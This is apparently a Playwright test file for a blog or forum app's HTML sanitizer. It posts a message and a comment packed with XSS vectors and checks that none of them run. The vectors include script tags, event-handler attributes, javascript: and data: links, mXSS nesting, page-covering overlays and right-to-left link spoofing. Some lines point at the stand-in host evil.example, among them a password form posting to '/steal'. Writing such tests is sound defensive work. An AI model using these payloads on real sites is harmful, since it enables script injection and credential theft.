import { test, expect, loginAs, openApp, topScreen, HOME } from './fixtures'
import type { APIRequestContext } from '@playwright/test'
import { expectClean, expectNoHandlersAnywhere, expectNothingRan, leftovers } from './safety'

/** Every way we know of to run script, leave the page, cover it or fake a link, in one post. */
const POST_TEXT = [
  '<p>SAFE-BODY 正文开头</p>',
  '<script>window.__xss = "script"; alert("script")</script>',
  '<img src="x" onerror="window.__xss = \'img\'; alert(\'img\')">',
  '<img src="https://127.0.0.1:1/none.png" onload="alert(\'load\')" onerror="alert(\'err\')">',
  '<svg onload="window.__xss = \'svg\'; alert(\'svg\')"><circle r="4"></circle></svg>',
  '<svg><animate onbegin="alert(\'animate\')" attributeName="x" dur="1s"></animate></svg>',
  '<a href="javascript:alert(\'js\')">JS链接</a>',
  '<a href=" JaVaScRiPt:alert(1)">大小写JS</a>',
  '<a href="java&#x09;script:alert(1)">编码JS</a>',
  '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">DATA链接</a>',
  '<img src="data:image/svg+xml,&lt;svg onload=alert(1)&gt;">',
  '<iframe src="javascript:alert(\'iframe\')"></iframe>',
  '<iframe srcdoc="&lt;script&gt;parent.alert(1)&lt;/script&gt;"></iframe>',
  '<form action="https://evil.example/steal"><input name="pw" type="password" value="x">',
  '<button formaction="javascript:alert(1)">提交</button></form>',
  '<div style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:99999;background:red">OVERLAY 遮罩</div>',
  '<div style="POSITION : absolute; inset:0; background:url(javascript:alert(1))">OVERLAY2</div>',
  '<p onclick="alert(\'click\')" onmouseover="alert(\'over\')" onfocus="alert(1)" tabindex="0">事件属性</p>',
  '<details open ontoggle="alert(\'toggle\')"><summary>细节</summary></details>',
  '<video src="x" onerror="alert(\'video\')"></video>',
  '<meta http-equiv="refresh" content="0;url=https://evil.example/">',
  '<base href="https://evil.example/">',
  '<object data="javascript:alert(\'object\')"></object>',
  '<embed src="javascript:alert(\'embed\')">',
  '<style>.q-screen{display:none!important}</style>',
  '<math><mtext><table><mglyph><style><img src=x onerror=alert("mxss")></style></mglyph></table></mtext></math>',
  '<a href="https://example.com/\u202Egpj.exe">方向\u202E控制链接</a>',
  '<a href="https://example.com/fine" target="_self" rel="opener">普通链接</a>',
  '<p>SAFE-END 正文结尾</p>',
].join('\n')

const COMMENT_TEXT = [
  'SAFE-COMMENT 评论',
  '<script>alert("c-script")</script>',
  '<img src=x onerror="alert(\'c-img\')">',
  '<svg onload="alert(\'c-svg\')"></svg>',
  '<a href="javascript:alert(\'c-js\')">评论JS</a>',
  '<a href="data:text/html,hi">评论DATA</a>',
  '<iframe src="https://evil.example/"></iframe>',
  '<input autofocus onfocus="alert(\'c-input\')">',
  '<div style="position:fixed;inset:0;z-index:9999">C-OVERLAY</div>',
  '<a href="https://example.com/\u202Egpj.exe">评论\u202E方向</a>',
].join('')

interface Envelope<T> {
  code: number
  msg: string
  data: T
}

async function send<T>(request: APIRequestContext, path: string, token: string, form: Record<string, string | number>): Promise<T> {
  const res = await request.post(path, { headers: { Authorization: token }, form })
  const env = (await res.json()) as Envelope<T>
  if (env.code !== 200) throw new Error(`${path} refused: ${env.msg}`)
  return env.data
}

test.describe('hostile post and comment HTML', () => {
  // the sanitizer parses the markup in an inert document, and Chromium checks its handler
  // attributes and <base> against the page's policy even there: reported, and nothing runs
  test.use({ cspExpected: /inline event handler|script-src-attr|base URI|base-uri/ })
  // the hostile markup's own colours (red under the page's text) are the attacker's, not ours
  test.use({ contrastExempt: ['[style*="background:red"]'] })

  // the journeys of a worker share one server: the hostile post goes when its journey ends
  let made: { cid: number; token: string } | null = null
  test.afterEach(async ({ request }) => {
    if (made) await send(request, '/article/delete', made.token, { id: made.cid })
    made = null
  })

  test('a post and a comment full of script vectors show as harmless text on the post page and in the feed', async ({ page }) => {
    const dialogs: string[] = []
    page.on('dialog', (d) => {
      dialogs.push(d.message())
      void d.dismiss()
    })
    const outside: string[] = []
    page.on('request', (r) => {
      if (/evil\.example/.test(r.url())) outside.push(r.url())
    })

    const { token } = await loginAs(page, 'alice')
    const title = `安全检查 ${Date.now()}`
    const { cid } = await send<{ cid: number }>(page.request, '/article/articleAdd', token, { title, text: POST_TEXT, type: 'post', category: 1 })
    expect(cid).toBeGreaterThan(0)
    made = { cid, token }
    await send(page.request, '/comments/add', token, { id: cid, parent: 0, all: 0, text: COMMENT_TEXT })

    await openApp(page, `/pages/article/article?id=${cid}`)
    const screen = topScreen(page)
    const body = screen.locator('.q-html-body', { hasText: 'SAFE-BODY' })
    await expect(body).toContainText('SAFE-END')
    const comment = screen.locator('[data-comment-id]', { hasText: 'SAFE-COMMENT' })
    await expect(comment).toBeVisible()
    await expectNothingRan(page, dialogs)

    // the two https links survive, made safe; every script-bearing link lost its address
    expectClean(await leftovers(body), 2)
    await expect(body.locator('[style*="position" i]')).toHaveCount(0)
    const commentText = comment.locator('.q-html-body')
    expectClean(await leftovers(commentText), 1)
    await expectNoHandlersAnywhere(page)
    // the would-be overlay is an ordinary block, and the page's own controls are still on top
    await expect(body.getByText('OVERLAY 遮罩')).toBeVisible()
    expect(await page.evaluate(() => !!document.elementFromPoint(195, 40)?.closest('.q-html-body'))).toBe(false)
    await expect(body.locator('a', { hasText: '方向' })).toHaveAttribute('href', 'https://example.com/gpj.exe')
    // a tap on what used to carry handlers does nothing either
    await body.getByText('事件属性').click()
    await body.getByText('JS链接').click()
    await expectNothingRan(page, dialogs)

    await openApp(page, HOME)
    const card = page.locator('.post-card').filter({ hasText: title }).first()
    await expect(card).toBeVisible()
    const excerpt = card.locator('.excerpt')
    await expect(excerpt).toContainText('SAFE-BODY')
    // first the excerpt's lines drawn from its text (words, breaks, pictures), then, with the first
    // touch, the HTML display with its cleaner: harmless both times
    const clean = async () => {
      const found = await leftovers(card.locator('.card-content .title, .card-content .excerpt'))
      expectClean(found, found.links)
      expect(found.links).toBeLessThanOrEqual(2)
    }
    await clean()
    await page.evaluate(() => dispatchEvent(new PointerEvent('pointerdown')))
    await expect(card.locator('.excerpt.q-html')).toBeVisible()
    await clean()
    // the card's pictures come from the post's text too: web or own addresses only
    // (a picture whose address was unsafe keeps none, and is not drawn)
    const pictures = await card.locator('img[src]').evaluateAll((imgs) => imgs.map((i) => i.getAttribute('src') ?? ''))
    expect(pictures.filter((src) => !/^(https?:\/\/|\/|\.\/)/i.test(src)), 'card pictures with a script or data address').toEqual([])
    await expectNoHandlersAnywhere(page)
    await expectNothingRan(page, dialogs)
    expect(outside).toEqual([])
  })
})
